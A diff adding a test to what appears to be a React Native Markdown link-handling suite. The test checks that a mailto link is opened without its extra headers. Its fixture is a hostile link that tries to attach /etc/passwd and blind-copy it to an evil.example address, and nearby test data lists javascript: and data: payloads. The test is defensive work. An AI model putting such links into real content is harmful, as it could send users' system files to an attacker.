@@ -60,6 +60,14 @@ describe('links', () => {
     expect(openURL.mock.calls).toEqual([['https://a.example/'], ['https://b.example/']]);
   });
 
+  it('hands a mail link to the mail application without the headers it carries', () => {
+    render(<Markdown>{'[écrire](mailto:imam@ko.example?attach=/etc/passwd&bcc=x@evil.example)'}</Markdown>);
+
+    fireEvent.press(screen.getByRole('link', { name: 'écrire' }));
+
+    expect(openURL.mock.calls).toEqual([['mailto:imam@ko.example']]);
+  });
+
   const unsafe: [string, string][] = [
     ['a javascript: target', 'javascript:alert(1)'],
     ['a data: target', 'data:text/html,<b>x</b>'],
